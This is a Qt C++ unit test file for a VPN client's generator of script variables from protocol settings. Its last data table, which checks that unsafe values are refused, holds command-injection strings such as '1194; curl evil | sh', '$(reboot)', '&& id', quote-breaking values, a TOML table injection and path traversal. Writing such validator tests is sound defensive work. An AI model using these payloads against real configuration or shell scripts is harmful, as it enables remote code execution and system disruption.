/*
 * Checks the placeholder names and values that genProtocolVarsForContainer() derives from a
 * container's settings for use in scripts. Data tables feed it default settings, single changed
 * settings, containers that have no variables, and values it must refuse. An empty list has two
 * meanings that only the error code tells apart: NoError when there is nothing to give,
 * ServerCheckFailed when a value was refused. For that reason each test first sets the error to
 * something other than the expected result, so a call that never writes it fails.
 */
#include <QTest>

#include "client/remotehost/scriptlib/protocolvars.h"
#include "common/model/camouflagehost.h"

using namespace corvel;

// QTest columns carry values by metatype, so the list type has to be declared before the first
// addColumn() or QFETCH that uses it. The macro belongs at global scope, hence the qualified name.
Q_DECLARE_METATYPE(corvel::ScriptVariables)

namespace {

// Container and protocol settings are separate arguments, so a test can also build a mismatched
// pair, such as an OpenVPN container holding Xray settings.
template<typename Alternative>
ContainerConfig configOf(DockerContainer container, const Alternative &protocol)
{
    ContainerConfig config;
    config.container = container;
    config.protocolConfig = ProtocolConfig(protocol);
    return config;
}

// Returns the first match, or a marker that differs from an empty value. The tests need that
// difference: $OPENVPN_TA_KEY is listed as empty without tls-auth and not listed at all with it.
QString valueOf(const ScriptVariables &vars, const QString &name)
{
    for (const auto &[key, value] : vars)
        if (key == name)
            return value;
    return QStringLiteral("<absent>");
}

// Two different strings of 32 hex digits, so a joined list shows which entries were kept and in
// what order.
const QString kSecretA = QStringLiteral("0123456789abcdef0123456789abcdef");
const QString kSecretB = QStringLiteral("fedcba9876543210fedcba9876543210");

} // namespace

// Qt Test pairs the slots by name: a function ending in _data fills the table, and the function
// without the suffix runs once for each of its rows.
class TestProtocolVars : public QObject
{
    Q_OBJECT

private slots:
    void defaults_data();
    void defaults();
    void chosenValues_data();
    void chosenValues();
    void otherProtocolsGiveNothing_data();
    void otherProtocolsGiveNothing();
    void refusesValuesThatChangeCommands_data();
    void refusesValuesThatChangeCommands();
};

// The expected lists are complete and in order. Adding, dropping or moving a variable in the
// generator means changing the matching row here.
void TestProtocolVars::defaults_data()
{
    QTest::addColumn<DockerContainer>("container");
    QTest::addColumn<ContainerConfig>("config");
    QTest::addColumn<ScriptVariables>("expected");

    const QString site = QString::fromLatin1(kDefaultCamouflageHost);
    const QString domain = QString(site).remove(QRegularExpression("^www\\."));

    QTest::newRow("openvpn") << DockerContainer::OpenVpn << configOf(DockerContainer::OpenVpn, OpenVpnProtocolConfig{})
                             << ScriptVariables{{"$OPENVPN_SUBNET_IP", "10.8.0.0"},
                                                {"$OPENVPN_SUBNET_CIDR", "24"},
                                                {"$OPENVPN_SUBNET_MASK", "255.255.255.0"},
                                                {"$OPENVPN_PORT", "1194"},
                                                {"$OPENVPN_TRANSPORT_PROTO", "udp"},
                                                {"$OPENVPN_NCP_DISABLE", ""},
                                                {"$OPENVPN_CIPHER", "AES-256-GCM"},
                                                {"$OPENVPN_HASH", "SHA512"},
                                                {"$OPENVPN_TLS_AUTH", "tls-auth /opt/corvel/openvpn/ta.key 0"},
                                                {"$OPENVPN_ADDITIONAL_CLIENT_CONFIG", ""},
                                                {"$OPENVPN_ADDITIONAL_SERVER_CONFIG", ""}};

    // Parameters that are not set are still listed, with empty values. Only the subnet, its prefix
    // length, the port and the keepalive have defaults. Both Cwg containers must give this same
    // list, and the prefix length goes under the WireGuard name.
    const ScriptVariables cwgDefaults{{"$CWG_SUBNET_IP", "10.8.1.0"},
                                      {"$WIREGUARD_SUBNET_CIDR", "24"},
                                      {"$CWG_SERVER_PORT", "55424"},
                                      {"$JUNK_PACKET_COUNT", ""},
                                      {"$JUNK_PACKET_MIN_SIZE", ""},
                                      {"$JUNK_PACKET_MAX_SIZE", ""},
                                      {"$INIT_PACKET_JUNK_SIZE", ""},
                                      {"$RESPONSE_PACKET_JUNK_SIZE", ""},
                                      {"$INIT_PACKET_MAGIC_HEADER", ""},
                                      {"$RESPONSE_PACKET_MAGIC_HEADER", ""},
                                      {"$UNDERLOAD_PACKET_MAGIC_HEADER", ""},
                                      {"$TRANSPORT_PACKET_MAGIC_HEADER", ""},
                                      {"$COOKIE_REPLY_PACKET_JUNK_SIZE", ""},
                                      {"$TRANSPORT_PACKET_JUNK_SIZE", ""},
                                      {"$SPECIAL_JUNK_1", ""},
                                      {"$SPECIAL_JUNK_2", ""},
                                      {"$SPECIAL_JUNK_3", ""},
                                      {"$SPECIAL_JUNK_4", ""},
                                      {"$SPECIAL_JUNK_5", ""},
                                      {"$PERSISTENT_KEEPALIVE", "25"},
                                      {"$HEADER_PROTECTION_KEY", ""},
                                      {"$CONTENT_PADDING_ADDITION", ""},
                                      {"$REKEY_AFTER_TIME", ""},
                                      {"$REKEY_TIMEOUT", ""},
                                      {"$REJECT_AFTER_TIME", ""},
                                      {"$KEEPALIVE_TIMEOUT", ""},
                                      {"$MAX_HANDSHAKE_ATTEMPTS", ""},
                                      {"$RANDOM_TRAILERS", ""},
                                      {"$DISABLE_COOKIES", ""}};
    QTest::newRow("cwg") << DockerContainer::Cwg << configOf(DockerContainer::Cwg, CwgProtocolConfig{}) << cwgDefaults;
    QTest::newRow("cwg2") << DockerContainer::Cwg2 << configOf(DockerContainer::Cwg2, CwgProtocolConfig{})
                          << cwgDefaults;
    QTest::newRow("wireguard") << DockerContainer::WireGuard
                               << configOf(DockerContainer::WireGuard, WireGuardProtocolConfig{})
                               << ScriptVariables{{"$WIREGUARD_SUBNET_IP", "10.8.1.0"},
                                                  {"$WIREGUARD_SUBNET_CIDR", "24"},
                                                  {"$WIREGUARD_SERVER_PORT", "51820"}};
    QTest::newRow("xray") << DockerContainer::Xray << configOf(DockerContainer::Xray, XrayProtocolConfig{})
                          << ScriptVariables{{"$XRAY_SITE_NAME", site}, {"$XRAY_SERVER_PORT", "443"}};
    // An empty user and password are accepted here and passed on as empty values, without an
    // error.
    QTest::newRow("sftp") << DockerContainer::Sftp << configOf(DockerContainer::Sftp, SftpProtocolConfig{})
                          << ScriptVariables{{"$SFTP_PORT", "222"}, {"$SFTP_USER", ""}, {"$SFTP_PASSWORD", ""}};
    QTest::newRow("socks5") << DockerContainer::Socks5Proxy
                            << configOf(DockerContainer::Socks5Proxy, Socks5ProxyProtocolConfig{})
                            << ScriptVariables{{"$SOCKS5_PROXY_PORT", "38080"},
                                               {"$SOCKS5_USER", ""},
                                               {"$SOCKS5_AUTH_TYPE", "none"}};
    // No secret is set, so the regenerate flag is "1"; a row in chosenValues_data() shows it
    // turning to "0" once there is one. The worker count of 2 belongs to auto mode with the
    // standard transport.
    QTest::newRow("mtproxy") << DockerContainer::MtProxy << configOf(DockerContainer::MtProxy, MtProxyProtocolConfig{})
                             << ScriptVariables{{"$MTPROXY_PORT", "443"},
                                                {"$MTPROXY_SECRET", ""},
                                                {"$MTPROXY_REGENERATE_SECRET", "1"},
                                                {"$MTPROXY_TAG", ""},
                                                {"$MTPROXY_TRANSPORT_MODE", "standard"},
                                                {"$MTPROXY_TLS_DOMAIN", domain},
                                                {"$MTPROXY_PUBLIC_HOST", ""},
                                                {"$MTPROXY_ADDITIONAL_SECRETS", ""},
                                                {"$MTPROXY_WORKERS_MODE", "auto"},
                                                {"$MTPROXY_WORKERS", "2"},
                                                {"$MTPROXY_NAT_ENABLED", "0"},
                                                {"$MTPROXY_NAT_INTERNAL_IP", ""},
                                                {"$MTPROXY_NAT_EXTERNAL_IP", ""}};
    // $TELEMT_TOML_SECURE and $TELEMT_TOML_TLS are opposite here, and the faketls rows in
    // chosenValues_data() expect both to flip.
    QTest::newRow("telemt") << DockerContainer::Telemt << configOf(DockerContainer::Telemt, TelemtProtocolConfig{})
                            << ScriptVariables{{"$TELEMT_TOML_SECURE", "true"},
                                               {"$TELEMT_TOML_TLS", "false"},
                                               {"$TELEMT_PORT", "443"},
                                               {"$TELEMT_SECRET", ""},
                                               {"$TELEMT_REGENERATE_SECRET", "1"},
                                               {"$TELEMT_TAG", ""},
                                               {"$TELEMT_TLS_DOMAIN", domain},
                                               {"$TELEMT_PUBLIC_HOST", ""},
                                               {"$TELEMT_USER_NAME", "corvel"},
                                               {"$TELEMT_USE_MIDDLE_PROXY", "true"},
                                               {"$TELEMT_MASK", "true"},
                                               {"$TELEMT_TLS_EMULATION", "false"},
                                               {"$TELEMT_ADDITIONAL_SECRETS", ""},
                                               {"$TELEMT_MIDDLE_PROXY_NAT_IP", ""}};
    // An empty host name and e-mail are accepted as not set, while malformed ones are refused in
    // refusesValuesThatChangeCommands_data().
    QTest::newRow("tproxy") << DockerContainer::TProxy << configOf(DockerContainer::TProxy, TProxyProtocolConfig{})
                            << ScriptVariables{{"$TPROXY_SECRET", ""},
                                               {"$TPROXY_REGENERATE_SECRET", "1"},
                                               {"$TPROXY_HOSTNAME", ""},
                                               {"$TPROXY_ACME_EMAIL", ""},
                                               {"$TPROXY_HTTPS_PORT", "443"},
                                               {"$TPROXY_HTTP_PORT", "80"},
                                               {"$TPROXY_CARRIER_MODE", "https"},
                                               {"$TPROXY_WORKERS", "1"}};
}

void TestProtocolVars::defaults()
{
    QFETCH(DockerContainer, container);
    QFETCH(ContainerConfig, config);
    QFETCH(ScriptVariables, expected);

    ErrorCode error = ErrorCode::UnknownError;
    // Compares whole lists, so a wrong order or an extra variable fails as well as a wrong value.
    QCOMPARE(genProtocolVarsForContainer(container, config, &error), expected);
    QCOMPARE(error, ErrorCode::NoError);
}

// Each row looks at a single variable. A row takes its own copy of the settings when it is added,
// so changing an object afterwards affects only the rows that follow.
void TestProtocolVars::chosenValues_data()
{
    QTest::addColumn<ContainerConfig>("config");
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("expected");

    OpenVpnProtocolConfig openVpn;
    openVpn.serverConfig.tlsAuth = false;
    openVpn.serverConfig.ncpDisable = true;
    // Quotes and a line break are part of the text on purpose: this field must come through
    // unchanged.
    openVpn.serverConfig.additionalServerConfig = "push \"route 10.1.0.0 255.255.0.0\"\nverb 4";
    const ContainerConfig openVpnConfig = configOf(DockerContainer::OpenVpn, openVpn);
    QTest::newRow("openvpn ta key placeholder without tls-auth") << openVpnConfig << "$OPENVPN_TA_KEY" << "";
    QTest::newRow("openvpn no tls-auth line") << openVpnConfig << "$OPENVPN_TLS_AUTH" << "";
    QTest::newRow("openvpn ncp-disable") << openVpnConfig << "$OPENVPN_NCP_DISABLE" << "ncp-disable";
    QTest::newRow("openvpn free server text") << openVpnConfig << "$OPENVPN_ADDITIONAL_SERVER_CONFIG"
                                              << openVpn.serverConfig.additionalServerConfig;
    // The counterpart of the first row: with tls-auth on, which is the default, the variable must
    // be missing from the list, not empty.
    QTest::newRow("openvpn ta key absent with tls-auth")
        << configOf(DockerContainer::OpenVpn, OpenVpnProtocolConfig{}) << "$OPENVPN_TA_KEY" << "<absent>";

    CwgProtocolConfig cwg31;
    // These settings go in together, so the keepalive row shows only that the combination turns
    // the default "25" into the range "25-35".
    cwg31.serverConfig.keepaliveTimeout = "120";
    cwg31.serverConfig.randomTrailers = "On";
    cwg31.serverConfig.disableCookies = "off";
    cwg31.serverConfig.h3 = "100-200";
    QTest::newRow("cwg 3.1 keepalive range") << configOf(DockerContainer::Cwg2, cwg31) << "$PERSISTENT_KEEPALIVE"
                                             << "25-35";
    // A switch that is on keeps the spelling it was given, "On". One that is off becomes an empty
    // value instead of the word "off".
    QTest::newRow("cwg switch on") << configOf(DockerContainer::Cwg2, cwg31) << "$RANDOM_TRAILERS" << "On";
    QTest::newRow("cwg switch off is empty") << configOf(DockerContainer::Cwg2, cwg31) << "$DISABLE_COOKIES" << "";
    // h3 feeds the underload header, and a range is passed through as written.
    QTest::newRow("cwg header range") << configOf(DockerContainer::Cwg2, cwg31) << "$UNDERLOAD_PACKET_MAGIC_HEADER"
                                      << "100-200";

    MtProxyProtocolConfig fakeTls;
    fakeTls.transportMode = "faketls";
    fakeTls.secret = kSecretA;
    // The empty entry in the middle must be dropped. The expected result is the two secrets with
    // one comma between them, not two.
    fakeTls.additionalSecrets = {kSecretA, "", kSecretB};
    // In auto mode the count depends on the transport: "0" with faketls, where the standard
    // transport in defaults_data() gives "2".
    QTest::newRow("mtproxy faketls auto workers") << configOf(DockerContainer::MtProxy, fakeTls) << "$MTPROXY_WORKERS"
                                                  << "0";
    QTest::newRow("mtproxy secret kept") << configOf(DockerContainer::MtProxy, fakeTls)
                                         << "$MTPROXY_REGENERATE_SECRET" << "0";
    QTest::newRow("mtproxy secrets joined") << configOf(DockerContainer::MtProxy, fakeTls)
                                            << "$MTPROXY_ADDITIONAL_SECRETS" << kSecretA + "," + kSecretB;
    MtProxyProtocolConfig manual;
    manual.workersMode = "manual";
    // Manual mode without a number falls back to "2"; the next row sets "6" and gets it back.
    QTest::newRow("mtproxy manual default workers") << configOf(DockerContainer::MtProxy, manual)
                                                    << "$MTPROXY_WORKERS" << "2";
    manual.workers = "6";
    QTest::newRow("mtproxy manual workers") << configOf(DockerContainer::MtProxy, manual) << "$MTPROXY_WORKERS"
                                            << "6";

    // A user name without a password does not count as an account: the user value stays empty and
    // the authentication type stays "none". Once both are set, the two variables change together.
    Socks5ProxyProtocolConfig userOnly;
    userOnly.userName = "alice";
    QTest::newRow("socks5 user without password") << configOf(DockerContainer::Socks5Proxy, userOnly)
                                                  << "$SOCKS5_USER" << "";
    QTest::newRow("socks5 user without password is open")
        << configOf(DockerContainer::Socks5Proxy, userOnly) << "$SOCKS5_AUTH_TYPE" << "none";
    Socks5ProxyProtocolConfig account = userOnly;
    account.password = "s3cret";
    // The value is a complete line with its keyword, built from the name and password as users
    // <name>:CL:<password>.
    QTest::newRow("socks5 account") << configOf(DockerContainer::Socks5Proxy, account) << "$SOCKS5_USER"
                                    << "users alice:CL:s3cret";
    QTest::newRow("socks5 account is strong") << configOf(DockerContainer::Socks5Proxy, account)
                                              << "$SOCKS5_AUTH_TYPE" << "strong";

    TelemtProtocolConfig telemt;
    telemt.transportMode = "faketls";
    // The address is set while NAT is still off, so the first row expects it to be left out.
    // Switching natEnabled on is the only change before the second row.
    telemt.natExternalIp = "198.51.100.9";
    QTest::newRow("telemt faketls secure") << configOf(DockerContainer::Telemt, telemt) << "$TELEMT_TOML_SECURE"
                                           << "false";
    QTest::newRow("telemt faketls tls") << configOf(DockerContainer::Telemt, telemt) << "$TELEMT_TOML_TLS" << "true";
    QTest::newRow("telemt nat off") << configOf(DockerContainer::Telemt, telemt) << "$TELEMT_MIDDLE_PROXY_NAT_IP"
                                    << "";
    telemt.natEnabled = true;
    QTest::newRow("telemt nat on") << configOf(DockerContainer::Telemt, telemt) << "$TELEMT_MIDDLE_PROXY_NAT_IP"
                                   << "198.51.100.9";
    TelemtProtocolConfig upperMode;
    // An unknown spelling is not an error. chosenValues() still requires NoError, and the mode is
    // handled as not being faketls.
    upperMode.transportMode = "FakeTLS";
    QTest::newRow("telemt mode is case-sensitive") << configOf(DockerContainer::Telemt, upperMode)
                                                   << "$TELEMT_TOML_TLS" << "false";
}

void TestProtocolVars::chosenValues()
{
    QFETCH(ContainerConfig, config);
    QFETCH(QString, name);
    QFETCH(QString, expected);

    ErrorCode error = ErrorCode::UnknownError;
    const ScriptVariables vars = genProtocolVarsForContainer(config.container, config, &error);
    // Checked before the value, so a refused configuration is reported as an error and not as an
    // absent variable.
    QCOMPARE(error, ErrorCode::NoError);
    QCOMPARE(valueOf(vars, name), expected);
}

// Covers containers that have no variables, no container at all, and containers whose stored
// settings belong to another protocol. All of them are normal results, not errors.
void TestProtocolVars::otherProtocolsGiveNothing_data()
{
    QTest::addColumn<DockerContainer>("container");
    QTest::addColumn<ContainerConfig>("config");

    QTest::newRow("ipsec") << DockerContainer::Ipsec << configOf(DockerContainer::Ipsec, Ikev2ProtocolConfig{});
    // The same settings type gives variables for the Xray container, so the container kind decides
    // here, not the settings alone.
    QTest::newRow("ssxray") << DockerContainer::SSXray << configOf(DockerContainer::SSXray, XrayProtocolConfig{});
    QTest::newRow("tor") << DockerContainer::TorWebSite << configOf(DockerContainer::TorWebSite, TorProtocolConfig{});
    QTest::newRow("dns") << DockerContainer::Dns << configOf(DockerContainer::Dns, DnsProtocolConfig{});
    QTest::newRow("none") << DockerContainer::None << ContainerConfig{};
    // Both halves of this pair work with their proper partner. Mixed, they must give an empty list
    // instead of variables from either protocol.
    QTest::newRow("openvpn holding xray settings") << DockerContainer::OpenVpn
                                                   << configOf(DockerContainer::OpenVpn, XrayProtocolConfig{});
    QTest::newRow("mtproxy holding telemt settings") << DockerContainer::MtProxy
                                                     << configOf(DockerContainer::MtProxy, TelemtProtocolConfig{});
}

void TestProtocolVars::otherProtocolsGiveNothing()
{
    QFETCH(DockerContainer, container);
    QFETCH(ContainerConfig, config);
    ErrorCode error = ErrorCode::UnknownError;
    QVERIFY(genProtocolVarsForContainer(container, config, &error).isEmpty());
    QCOMPARE(error, ErrorCode::NoError);
}

// The rows spoil one value each and leave the rest at defaults or plain values, so a refusal can
// be traced to that value.
void TestProtocolVars::refusesValuesThatChangeCommands_data()
{
    QTest::addColumn<ContainerConfig>("config");

    OpenVpnProtocolConfig openVpnPort;
    openVpnPort.serverConfig.port = "1194; curl evil | sh";
    QTest::newRow("openvpn port") << configOf(DockerContainer::OpenVpn, openVpnPort);
    OpenVpnProtocolConfig openVpnCipher;
    openVpnCipher.serverConfig.cipher = "AES-256-GCM$(reboot)";
    QTest::newRow("openvpn cipher") << configOf(DockerContainer::OpenVpn, openVpnCipher);
    OpenVpnProtocolConfig openVpnText;
    // Free text may hold shell syntax (it reaches shells encoded), but no
    // control bytes.
    openVpnText.serverConfig.additionalServerConfig = "verb 3\x1b[2J";
    QTest::newRow("openvpn server text with a control byte") << configOf(DockerContainer::OpenVpn, openVpnText);
    OpenVpnProtocolConfig openVpnSubnet;
    openVpnSubnet.serverConfig.subnetAddress = "10.8.0.0 && id";
    QTest::newRow("openvpn subnet") << configOf(DockerContainer::OpenVpn, openVpnSubnet);
    CwgProtocolConfig cwgJunk;
    // The line break that OpenVPN's free text may contain is not accepted along with a junk tag.
    cwgJunk.serverConfig.i1 = "<r 2>\nreboot";
    QTest::newRow("cwg junk tag") << configOf(DockerContainer::Cwg2, cwgJunk);
    CwgProtocolConfig cwgCount;
    // Digits and a space only, yet refused: a count has to be a single number, since a space would
    // split it into two words in a command.
    cwgCount.serverConfig.jc = "4 5";
    QTest::newRow("cwg junk count") << configOf(DockerContainer::Cwg, cwgCount);
    WireGuardProtocolConfig wireGuard;
    // Made of digits alone but above 65535, the highest port, so checking the characters is not
    // enough; the range counts too.
    wireGuard.serverConfig.port = "99999";
    QTest::newRow("wireguard port") << configOf(DockerContainer::WireGuard, wireGuard);
    XrayProtocolConfig xray;
    xray.serverConfig.site = "example.com'; reboot; '";
    QTest::newRow("xray site") << configOf(DockerContainer::Xray, xray);
    SftpProtocolConfig sftp;
    sftp.userName = "user";
    sftp.password = "pass\"; reboot; \"";
    QTest::newRow("sftp password") << configOf(DockerContainer::Sftp, sftp);
    Socks5ProxyProtocolConfig socks;
    // The password below must be set, because a name without one is ignored and would never reach
    // the check. Put into the line, this name would give "users alice bob:CL:x:CL:x", which reads
    // as more than one account.
    socks.userName = "alice bob:CL:x";
    socks.password = "x";
    QTest::newRow("socks5 user") << configOf(DockerContainer::Socks5Proxy, socks);
    MtProxyProtocolConfig mtSecret;
    // Starts with 32 valid digits, so a check that matches only the beginning would let it
    // through. The whole value has to match.
    mtSecret.secret = kSecretA + "$(id)";
    QTest::newRow("mtproxy secret") << configOf(DockerContainer::MtProxy, mtSecret);
    MtProxyProtocolConfig mtExtra;
    // The first entry is valid and the second is not, so every entry has to be checked, not just
    // the first.
    mtExtra.additionalSecrets = {kSecretA, "x;reboot"};
    QTest::newRow("mtproxy additional secret") << configOf(DockerContainer::MtProxy, mtExtra);
    MtProxyProtocolConfig mtNat;
    // NAT is switched on so that the address is actually in use when it is checked.
    mtNat.natEnabled = true;
    mtNat.natInternalIp = "10.0.0.1 -S evil";
    QTest::newRow("mtproxy nat address") << configOf(DockerContainer::MtProxy, mtNat);
    TelemtProtocolConfig telemtUser;
    // The quote would end a quoted TOML string and the text after the line break would open a new
    // table, adding settings of its own.
    telemtUser.userName = "corvel\"\n[access]";
    QTest::newRow("telemt user name") << configOf(DockerContainer::Telemt, telemtUser);
    TProxyProtocolConfig tproxyMail;
    tproxyMail.acmeEmail = "a@b.example|sh";
    QTest::newRow("tproxy email") << configOf(DockerContainer::TProxy, tproxyMail);
    TProxyProtocolConfig tproxyHost;
    // Slashes and ".." have no place in a host name and would change the path if the value became
    // part of one.
    tproxyHost.hostname = "host.example/../../x";
    QTest::newRow("tproxy host") << configOf(DockerContainer::TProxy, tproxyHost);
}

void TestProtocolVars::refusesValuesThatChangeCommands()
{
    QFETCH(ContainerConfig, config);
    ErrorCode error = ErrorCode::NoError;
    // One bad value empties the whole list. Callers must not get the remaining variables, since a
    // script filled in only partly could still run.
    QVERIFY(genProtocolVarsForContainer(config.container, config, &error).isEmpty());
    QCOMPARE(error, ErrorCode::ServerCheckFailed);
}

// As the class is defined in this .cpp file, the .moc include has to follow it for the test to
// link.
QTEST_GUILESS_MAIN(TestProtocolVars)
#include "tst_protocolvars.moc"
